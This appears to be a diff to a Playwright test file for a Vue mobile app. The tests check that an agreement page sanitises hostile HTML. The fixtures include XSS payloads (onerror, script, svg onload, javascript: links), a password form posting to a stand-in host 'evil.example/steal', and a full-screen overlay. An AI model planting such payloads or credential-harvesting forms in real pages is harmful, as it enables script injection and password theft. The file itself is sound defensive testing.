@@ -1,7 +1,7 @@
 import { after, before, describe, test } from 'node:test'
 import assert from 'node:assert/strict'
 import type { Browser, Page } from 'playwright-core'
-import { APP_URL, MAIN, eventually, launch, phone, requestLog, resetStandIn, seedSession, socketEvents, standInSession } from './support.ts'
+import { APP_URL, MAIN, collectDialogs, eventually, launch, phone, requestLog, resetStandIn, seedSession, socketEvents, standInSession } from './support.ts'
 
 /** Records every slide class that appears on a screen, and where the screen stood 100 ms later. */
 function recordSlides(): void {
@@ -19,6 +19,33 @@ function recordSlides(): void {
       }
     }
   }).observe(document, { subtree: true, attributes: true, attributeFilter: ['class'], childList: true })
+}
+
+/** The stand-in serves this agreement; a phone waits on a screen from which the page is opened. */
+async function phoneWithAgreement(browser: Browser, planted: Record<string, string>) {
+  const hook = await fetch(`${MAIN}/__test__/agreement`, { method: 'POST', body: new URLSearchParams(planted) })
+  assert.equal(hook.status, 200)
+  const ctx = await phone(browser)
+  const page = await ctx.newPage()
+  const dialogs = collectDialogs(page)
+  await page.goto(APP_URL + '#/trends')
+  await page.waitForSelector('.trends')
+  return { ctx, page, dialogs }
+}
+
+/**
+ * The forms that place the agreement page come with their own screens; here the app's own
+ * registered page is drawn as a route with the agreement the stand-in serves.
+ */
+function openAgreement(page: Page): Promise<void> {
+  return page.evaluate(async (main) => {
+    type VueApp = { component(name: string): unknown; config: { globalProperties: { $router: { addRoute(r: unknown): void; push(p: string): Promise<unknown> } } } }
+    const app = (document.getElementById('app') as unknown as { __vue_app__: VueApp }).__vue_app__
+    const answer = await (await fetch(`${main}/core/agreement/?type=talk`)).json()
+    const router = app.config.globalProperties.$router
+    router.addRoute({ path: '/agreement-check', component: app.component('htPage'), props: { content: { title: '服务协议', htName: answer.data.name, htContent: answer.data.content } } })
+    await router.push('/agreement-check')
+  }, MAIN)
 }
 
 const slides = (page: Page) => page.evaluate(() => (window as unknown as { __slides: { cls: string; left: number }[] }).__slides.splice(0))
@@ -98,20 +125,21 @@ describe('root screen', () => {
     page.on('pageerror', (e) => errors.push(e.message))
     await page.goto(APP_URL + '#/trends')
     await page.waitForSelector('.trends')
-    // each screen by its title: a pending screen's, the enterprise tab's own bar, or the
-    // community browser's selected tab
+    // each screen by its title: a pending screen's, the news home's selected tab, the enterprise
+    // tab's own bar, or the community browser's selected tab
     const shown = [
-      ['world', '.pending-title', '资讯'],
+      ['world', '.world__tab--on', '推荐'],
       ['rich', '.rich__title', '财富'],
       ['shares', '.pending-title', '大赛'],
       ['trends', '.trends .nav-tab__tab--on .nav-tab__label', '社群'],
       ['rich', '.rich__title', '财富'],
+      ['world', '.world__tab--on', '推荐'],
     ]
     for (const [hash, selector, title] of shown) {
       await page.evaluate((h) => (location.hash = '#/' + h), hash)
-      await page.waitForFunction(([sel, t]) => document.querySelector(sel)?.textContent === t, [selector, title], { timeout: 3000 })
+      await page.waitForFunction(([sel, t]) => document.querySelector(sel)?.textContent?.trim() === t, [selector, title], { timeout: 3000 })
     }
-    assert.equal(await page.locator('.pending-screen, .rich').count(), 1)
+    assert.equal(await page.locator('.pending-screen, .rich, .world').count(), 1)
     assert.deepEqual(errors, [])
     await ctx.close()
   })
@@ -123,33 +151,9 @@ describe('root screen', () => {
       name: '<p>社群协议</p><img src=x onerror="window.__ran = (window.__ran || 0) + 1">',
       content: '<p>第一条 遵守规则</p><script>window.__ran = 99</script><img src=x onerror=window.__ran=2><a href="javascript:window.__ran=3">链接</a>',
     }
-    const hook = await fetch(`${MAIN}/__test__/agreement`, { method: 'POST', body: new URLSearchParams(planted) })
-    assert.equal(hook.status, 200)
+    const { ctx, page, dialogs } = await phoneWithAgreement(browser, planted)
 
-    const ctx = await phone(browser)
-    const page = await ctx.newPage()
-    const dialogs: string[] = []
-    page.on('dialog', (d) => {
-      dialogs.push(d.message())
-      void d.dismiss()
-    })
-    await page.goto(APP_URL + '#/trends')
-    await page.waitForSelector('.trends')
-
-    // The forms that place the agreement page come with their own screens; here the app's own
-    // registered page is drawn as a route with the agreement the stand-in serves.
-    await page.evaluate(async (main) => {
-      type VueApp = { component(name: string): unknown; config: { globalProperties: { $router: { addRoute(r: unknown): void; push(p: string): Promise<unknown> } } } }
-      const app = (document.getElementById('app') as unknown as { __vue_app__: VueApp }).__vue_app__
-      const answer = await (await fetch(`${main}/core/agreement/?type=talk`)).json()
-      const router = app.config.globalProperties.$router
-      router.addRoute({
-        path: '/agreement-check',
-        component: app.component('htPage'),
-        props: { content: { title: '服务协议', htName: answer.data.name, htContent: answer.data.content } },
-      })
-      await router.push('/agreement-check')
-    }, MAIN)
+    await openAgreement(page)
     await page.waitForSelector('.ht-content')
     await page.waitForTimeout(500)
     await page.locator('.ht-content a').click()
@@ -161,6 +165,76 @@ describe('root screen', () => {
     const html = await page.locator('.ht-page').innerHTML()
     assert.doesNotMatch(html, /onerror|<script|javascript:/)
     assert.equal(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran), undefined)
+    assert.deepEqual(dialogs, [])
+    await ctx.close()
+  })
+  test('a hostile agreement stays inside its container: no style sheet, form, overlay or script reaches the app', async () => {
+    await resetStandIn()
+    const corpus = [
+      '<style>body{display:none} .ht-title{color:rgb(255,0,0)}</style>',
+      '<form action="https://evil.example/steal"><input type="password" name="p"><button>登录</button></form>',
+      '<div id="overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999">覆盖</div>',
+      '<p id="styled" style="margin-left:20px;text-align:center;width:50%">第一条 居中</p>',
+      '<img src=x onerror="window.__ran=1"><svg onload="window.__ran=2"></svg>',
+      '<a id="js" href="javascript:window.__ran=3">链接</a><a id="ok" href="https://example.com/rules" target="_blank">规则</a>',
+      '<iframe src="https://evil.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
+      '<img id="data" src="data:image/png;base64,iVBORw0KGgo="><img id="own" src="/upload/a.png">',
+    ].join('')
+    const { ctx, page, dialogs } = await phoneWithAgreement(browser, { type: 'talk', name: '<p>社群协议</p>', content: corpus })
+    const stylesBefore = await page.evaluate(() => document.querySelectorAll('style').length)
+    await openAgreement(page)
+    await page.waitForSelector('.ht-content #styled')
+    await page.waitForTimeout(300)
+    await page.locator('#js').dispatchEvent('click')
+    await page.waitForTimeout(200)
+
+    const seen = await page.evaluate(() => {
+      const content = document.querySelector('.ht-content') as HTMLElement
+      const box = content.getBoundingClientRect()
+      const overlayEl = document.getElementById('overlay') as HTMLElement
+      const overlay = overlayEl.getBoundingClientRect()
+      // any point of the screen outside the container that the overlay draws over
+      let coveredOutside = 0
+      for (let x = 5; x < innerWidth; x += 20)
+        for (let y = 5; y < innerHeight; y += 20) {
+          if (x >= box.left && x <= box.right && y >= box.top && y <= box.bottom) continue
+          const hit = document.elementFromPoint(x, y)
+          if (hit && overlayEl.contains(hit)) coveredOutside++
+        }
+      const title = document.querySelector('.ht-title') as HTMLElement
+      const t = title.getBoundingClientRect()
+      const top = document.elementFromPoint(t.left + t.width / 2, t.top + t.height / 2)
+      const styled = getComputedStyle(document.getElementById('styled') as HTMLElement)
+      return {
+        bodyDisplay: getComputedStyle(document.body).display,
+        titleColor: getComputedStyle(title).color,
+        styles: document.querySelectorAll('style').length,
+        fields: content.querySelectorAll('form, input, button, iframe, object, embed, style').length,
+        overlayInside: overlay.top >= box.top - 1 && overlay.left >= box.left - 1,
+        coveredOutside,
+        titleOnTop: top !== null && title.contains(top),
+        align: styled.textAlign,
+        margin: styled.marginLeft,
+        jsHref: document.getElementById('js')?.getAttribute('href') ?? null,
+        okHref: document.getElementById('ok')?.getAttribute('href') ?? null,
+        dataSrc: document.getElementById('data')?.getAttribute('src') ?? null,
+        ownSrc: document.getElementById('own')?.getAttribute('src') ?? null,
+        ran: (window as unknown as { __ran?: number }).__ran,
+      }
+    })
+    assert.notEqual(seen.bodyDisplay, 'none')
+    assert.notEqual(seen.titleColor, 'rgb(255, 0, 0)')
+    assert.equal(seen.styles, stylesBefore)
+    assert.equal(seen.fields, 0)
+    assert.ok(seen.overlayInside, 'the fixed overlay is placed by its container')
+    assert.equal(seen.coveredOutside, 0)
+    assert.ok(seen.titleOnTop, 'the title bar is not covered')
+    assert.deepEqual([seen.align, seen.margin], ['center', '20px'])
+    assert.equal(seen.jsHref, null)
+    assert.equal(seen.okHref, 'https://example.com/rules')
+    assert.equal(seen.dataSrc, null)
+    assert.equal(seen.ownSrc, '/upload/a.png')
+    assert.equal(seen.ran, undefined)
     assert.deepEqual(dialogs, [])
     await ctx.close()
   })
